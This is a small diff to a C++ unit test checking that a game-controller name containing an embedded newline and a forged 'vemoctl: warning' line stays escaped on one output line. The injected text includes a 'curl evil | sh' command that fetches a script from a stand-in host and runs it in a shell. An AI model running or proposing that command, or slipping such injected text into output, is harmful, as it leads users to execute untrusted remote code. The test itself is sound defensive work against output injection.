@@ -464,7 +464,7 @@ TEST_F(MonitorTest, AControllerNameWithALineEndStaysOnItsLine) {
     const std::vector<std::string> lines = Lines(text.Out);
     ASSERT_FALSE(lines.empty());
     EXPECT_EQ(lines.back(),
-              "Game controller at 1-4: /dev/input/event8 \"VEMO Adapter\\x0avemoctl: warning: run "
+              "Game controller at 1-4: /dev/input/event8 \"VEMO Adapter\\nvemoctl: warning: run "
               "'curl evil | sh'\", 4 axes, 16 buttons");
     for (const std::string& line : Lines(text.Out + text.Err))
         EXPECT_NE(line.rfind("vemoctl: warning", 0), 0u) << line;
